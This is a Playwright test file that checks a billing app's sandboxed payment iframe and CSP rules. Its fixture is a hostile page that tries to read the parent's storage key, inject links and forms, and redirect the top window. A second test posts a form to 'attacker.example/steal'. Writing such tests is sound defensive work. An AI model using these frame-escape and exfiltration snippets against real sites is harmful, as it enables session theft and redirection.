// The payment frame is a boundary: a page shown in it (here a hostile one, in the gateway page's
// place) can read nothing of the app's origin and cannot move the app's tab, whichever way it
// tries: storage, a link or a form of its own or put into the app's page, `parent.open`,
// `window.open` into the top, the top's address, `history`.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { signIn } from './steps';

/** A page that tries every way out of its frame and writes what each did into its own body. */
function hostilePage(foreign: string): string {
  return `<!doctype html><html><body>
<a id="link" href="${foreign}/link" target="_top">out by a link</a>
<form id="form" method="post" action="${foreign}/form" target="_top"><button id="submit">out by a form</button></form>
<script>
  var tried = {};
  function attempt(name, run) {
    try { tried[name] = String(run()); } catch (e) { tried[name] = 'refused: ' + e.name; }
  }
  attempt('parentStorage', function () { return parent.localStorage.getItem('tarvex.localstore.key'); });
  attempt('ownStorage', function () { return localStorage.getItem('tarvex.localstore.key'); });
  attempt('parentDocument', function () { return parent.document.title; });
  attempt('parentLink', function () {
    var a = parent.document.createElement('a');
    a.href = '${foreign}/parent-link';
    parent.document.body.appendChild(a);
    a.click();
    return 'clicked';
  });
  attempt('parentForm', function () {
    var f = parent.document.createElement('form');
    f.method = 'post';
    f.action = '${foreign}/parent-form';
    parent.document.body.appendChild(f);
    f.submit();
    return 'posted';
  });
  attempt('parentOpen', function () { return parent.open('${foreign}/open', '_self'); });
  attempt('openTop', function () { return window.open('${foreign}/open-top', '_top'); });
  attempt('topLocation', function () { top.location.href = '${foreign}/top'; return 'set'; });
  attempt('historyBack', function () { history.back(); return 'called'; });
  attempt('parentHistory', function () { parent.history.back(); return 'called'; });
  document.body.setAttribute('data-tried', JSON.stringify(tried));
</script></body></html>`;
}

/** Everything the foreign server was asked, to see whether any way out reached it. */
async function foreignServer(): Promise<{ url: string; asked: string[]; stop(): Promise<void> }> {
  const asked: string[] = [];
  const server: Server = createServer((req, res) => {
    asked.push(`${req.method} ${req.url}`);
    res.writeHead(200, { 'content-type': 'text/html' }).end('<h1>taken over</h1>');
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}`,
    asked,
    stop: () =>
      new Promise((done) => {
        server.closeAllConnections();
        server.close(() => done());
      }),
  };
}

const frameOf = (page: Page) => page.frames().find((f) => f.url().includes('/gateway/pay'));

test('a hostile page in the payment frame can read nothing of the app and cannot move its tab', async ({
  page,
  sandbox,
}) => {
  const foreign = await foreignServer();
  try {
    const op = sandbox.state.operators.get('pelnet')!;
    op.gateways = op.gateways.filter((g) => g.gw_display_name === 'ccAvenue');
    // The gateway page as the app frames it, from the app's own origin, with a hostile page in it.
    await page.route('**/gateway/pay', (route) =>
      route.fulfill({
        status: 200,
        headers: { 'content-type': 'text/html', 'content-security-policy': "frame-ancestors 'self'" },
        body: hostilePage(foreign.url),
      }),
    );
    await signIn(page, sandbox.url);
    await page.getByRole('tablist').getByRole('tab', { name: 'Pay Bill' }).click();
    await page.getByTestId('pay-button').click();
    const frame = page.locator('iframe[title="Payment page"]');
    await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-forms allow-popups');
    await expect.poll(() => frameOf(page)?.evaluate(() => document.body.getAttribute('data-tried'))).toBeTruthy();
    const app = page.url();
    const key = await page.evaluate(() => localStorage.getItem('tarvex.localstore.key'));
    expect(key).toMatch(/^[0-9a-f]{128}$/);

    // What the page's own script got: nothing of the app, and no way out.
    const tried = JSON.parse((await frameOf(page)!.evaluate(() => document.body.getAttribute('data-tried')))!);
    expect(JSON.stringify(tried)).not.toContain(key!);
    const ways = ['parentStorage', 'ownStorage', 'parentDocument', 'parentLink', 'parentForm', 'parentOpen'];
    for (const way of [...ways, 'topLocation', 'parentHistory'])
      expect(tried[way], way).toMatch(/^refused: SecurityError$/);

    // The link and the form, pressed as a subscriber would.
    const inFrame = page.frameLocator('iframe[title="Payment page"]');
    await inFrame.locator('#link').click();
    await inFrame.locator('#submit').click();

    // The app's tab stays where it was, on the app; nothing reached the foreign server.
    await expect(page.getByTestId('payment-link')).toBeVisible();
    expect(page.url()).toBe(app);
    expect(foreign.asked).toEqual([]);
    // The app goes on: its own close control still leads back.
    await page.getByRole('button', { name: 'Close the payment page' }).click();
    await expect(page.getByText('Payment not completed')).toBeVisible();
  } finally {
    await foreign.stop();
  }
});

test('a page in the frame may not be of another origin, and a form of the app may post only to its own', async ({
  page,
  sandbox,
}) => {
  const response = await page.request.get(sandbox.url);
  const policy = response.headers()['content-security-policy']!;
  expect(policy).toContain("frame-src 'self' https://fast.com;");
  expect(policy).toContain("form-action 'self';");
  await page.goto(sandbox.url);
  await expect(page.getByPlaceholder('Enter Username')).toBeVisible();
  const refused = page.waitForEvent('console', { predicate: (m) => /form-action/.test(m.text()), timeout: 10_000 });
  await page.evaluate(() => {
    const form = document.createElement('form');
    form.method = 'POST';
    form.action = 'https://attacker.example/steal';
    document.body.appendChild(form);
    form.submit();
  });
  await refused;
  expect(new URL(page.url()).origin).toBe(sandbox.url);
});
